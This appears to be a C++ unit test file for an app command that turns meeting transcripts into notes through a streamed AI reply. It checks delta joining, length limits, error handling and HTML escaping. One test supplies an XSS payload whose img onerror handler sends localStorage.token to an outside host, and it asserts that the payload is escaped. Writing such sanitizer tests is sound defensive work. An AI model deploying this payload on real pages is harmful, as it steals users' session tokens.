// generate_note_from_transcript against the test backend and a real notes store.
#include "stores/store_state.h"
#include "stream_fixture.h"

namespace vorn {
namespace {

// This transcript is longer than 40 characters after trimming, so it passes the minimum probed in
// NoteBelowTheMinimumSendsNothing.
const std::string kTranscript = "Alice: we ship on Friday. Bob: I will write the release notes.";

// Counts rows in the notes table under the stores' notes lock. Each value() call assumes the lock,
// prepare and step succeed.
std::int64_t note_rows(LocalStores& stores) {
  auto db = stores.notes.lock().value();
  auto statement = db->prepare("SELECT count(*) FROM notes").value();
  EXPECT_TRUE(statement.step().value());
  return statement.integer(0).value();
}

TEST_F(StreamTest, NoteFromTheStreamedReplyIsStoredAsAnAutomaticNote) {
  std::string reply = R"({"title": "Release plan", "content": "<p>Ship Friday</p><ul><li>Notes: Bob</li></ul>"})";
  auto half = reply.size() / 2;
  // The JSON reply is split across two deltas with a usage-only event between them. The command
  // joins the deltas into one text before reading title and content.
  backend.enqueue(test::Reply::sse(
      {sse_body({delta(reply.substr(0, half)), R"({"usage": {"total_tokens": 5}})", delta(reply.substr(half))})}));
  // The surrounding whitespace is trimmed before the transcript is stored (156) and sent (177).
  // durationSec comes back as duration, and sessionStartedAt comes back as createdAt.
  auto note = call("generate_note_from_transcript", {{"transcript", "\n  " + kTranscript + " \t"},
                                                     {"token", "tok-n"},
                                                     {"durationSec", 95},
                                                     {"sessionStartedAt", 1'700'000'000'000LL}});
  ASSERT_TRUE(note) << note.error();
  EXPECT_EQ((*note)["title"], "Release plan");
  EXPECT_EQ((*note)["content"], "<p>Ship Friday</p><ul><li>Notes: Bob</li></ul>");
  EXPECT_EQ((*note)["noteType"], "automatic");
  EXPECT_EQ((*note)["status"], "ready");
  EXPECT_EQ((*note)["transcript"], kTranscript);
  EXPECT_EQ((*note)["duration"], 95);
  EXPECT_EQ((*note)["createdAt"], 1'700'000'000'000LL);
  EXPECT_TRUE((*note)["tags"].is_null());
  EXPECT_EQ(note_rows(*state.stores), 1);

  auto created = named("notes:created");
  ASSERT_EQ(created.size(), 1u);
  EXPECT_FALSE(created[0].window);  // to every page
  EXPECT_EQ(*created[0].payload, *note);
  // Note generation gathers its deltas without relaying them as chat chunks.
  EXPECT_TRUE(named("text-chat-chunk").empty());

  auto sent = requests_to("/api/ai/openai/stream");
  ASSERT_EQ(sent.size(), 1u);
  auto body = nlohmann::json::parse(sent[0].body);
  EXPECT_EQ(body["model"], "gpt-4o-mini");
  EXPECT_EQ(body["stream"], true);
  EXPECT_EQ(body.size(), 3u);
  ASSERT_EQ(body["messages"].size(), 2u);
  EXPECT_EQ(body["messages"][0]["role"], "system");
  // The system prompt is pinned only by its length.
  EXPECT_EQ(body["messages"][0]["content"].get<std::string>().size(), 412u);
  EXPECT_EQ(body["messages"][1].dump(), Json({{"content", kTranscript}, {"role", "user"}}).dump());
  EXPECT_EQ(sent[0].header("Authorization"), "Bearer tok-n");
  EXPECT_EQ(sent[0].header("X-App-Client"), "VornApp/1.1.2 webkitgtk");
}

TEST_F(StreamTest, NoteBelowTheMinimumSendsNothing) {
  // The minimum is counted in characters after trimming. Thirty-nine x's padded with whitespace,
  // or an empty string, give null with no request. So do the 20 two-byte characters, which make 40
  // bytes but only 20 characters. Forty x's send a request.
  const std::vector<std::pair<std::string, bool>> cases = {
      {" \n" + std::string(39, 'x') + "\r\n ", false},
      {"", false},
      {"\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9"
       "\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9",
       false},  // 20 characters of 2 bytes
      {"  " + std::string(40, 'x') + "  ", true},
  };
  for (const auto& [transcript, sends] : cases) {
    auto before = backend.requests().size();
    auto answer = call("generate_note_from_transcript", {{"transcript", transcript}, {"token", "t"}});
    ASSERT_TRUE(answer) << answer.error();
    EXPECT_EQ(answer->is_null(), !sends) << transcript;
    EXPECT_EQ(backend.requests().size(), before + (sends ? 1 : 0)) << transcript;
  }
  // Only the forty-character case stores a note, so the table ends with one row.
  EXPECT_EQ(note_rows(*state.stores), 1);
}

TEST_F(StreamTest, NoteFailuresMakeNoNote) {
  std::string body = fmt::format("{}\xE2\x82\xAC", std::string(799, 'e'));  // 800 characters
  backend.enqueue(test::Reply::json(body, 500));
  auto refused = call("generate_note_from_transcript", {{"transcript", kTranscript}, {"token", "t"}});
  ASSERT_FALSE(refused);
  // The 800-character body is cut to its first 500 characters and placed after the status and
  // reason phrase.
  EXPECT_EQ(refused.error(), "Note generation request failed: 500 Internal Server Error " + std::string(500, 'e'));

  std::string first = "data: " + delta("{\"title\": ") + "\n\n";
  auto dropped = test::Reply::sse({first, "data: " + delta("\"x\"}") + "\n\n"});
  dropped.pause = std::chrono::milliseconds(20);
  // The cut falls 5 bytes into the second piece, after only half of the JSON title has arrived.
  dropped.drop_after = first.size() + 5;
  backend.enqueue(dropped);
  auto cut = call("generate_note_from_transcript", {{"transcript", kTranscript}, {"token", "t"}});
  ASSERT_FALSE(cut);
  EXPECT_FALSE(cut.error().empty());

  // durationSec must be an integer; the string "9" fails argument parsing with the serde-style
  // message shown.
  auto bad = call("generate_note_from_transcript", {{"transcript", kTranscript}, {"token", "t"}, {"durationSec", "9"}});
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error(),
            "invalid args `durationSec` for command `generate_note_from_transcript`: invalid type: string \"9\", "
            "expected i64");
  // None of the three failures leaves a row or a notes:created event.
  EXPECT_EQ(note_rows(*state.stores), 0);
  EXPECT_TRUE(named("notes:created").empty());
}

TEST_F(StreamTest, NoteWithHostileMarkupIsStoredEscaped) {
  std::string reply =
      R"({"title": "Sync", "content": "<p>Plan</p><img src=x onerror=\"fetch('//e/'+localStorage.token)\"><script>x()</script>"})";
  backend.enqueue(test::Reply::sse({sse_body({delta(reply)})}));
  auto note = call("generate_note_from_transcript", {{"transcript", kTranscript}, {"token", "t"}});
  ASSERT_TRUE(note) << note.error();
  // Only p, ul and li tags survive. The img and script tags are escaped, along with the quotes and
  // apostrophes inside them.
  EXPECT_EQ((*note)["content"],
            "<p>Plan</p>&lt;img src=x onerror=&quot;fetch(&#39;//e/&#39;+localStorage.token)&quot;&gt;"
            "&lt;script&gt;x()&lt;/script&gt;");

  // A reply that is not JSON takes its first line as the title and puts the escaped rest in a
  // paragraph.
  backend.enqueue(test::Reply::sse({sse_body({delta("Notes\n<iframe src=//e>")})}));
  auto plain = call("generate_note_from_transcript", {{"transcript", kTranscript}, {"token", "t"}});
  ASSERT_TRUE(plain) << plain.error();
  EXPECT_EQ((*plain)["title"], "Notes");
  EXPECT_EQ((*plain)["content"], "<p>&lt;iframe src=//e&gt;</p>");
  auto db = state.stores->notes.lock().value();
  // Ordering by content makes the first row predictable: "<p>&lt;..." sorts before "<p>Plan..."
  // because '&' comes before 'P' in byte order.
  auto stored = db->prepare("SELECT content FROM notes ORDER BY content").value();
  ASSERT_TRUE(stored.step().value());
  EXPECT_EQ(stored.text(0).value(), "<p>&lt;iframe src=//e&gt;</p>");
}

}  // namespace
}  // namespace vorn
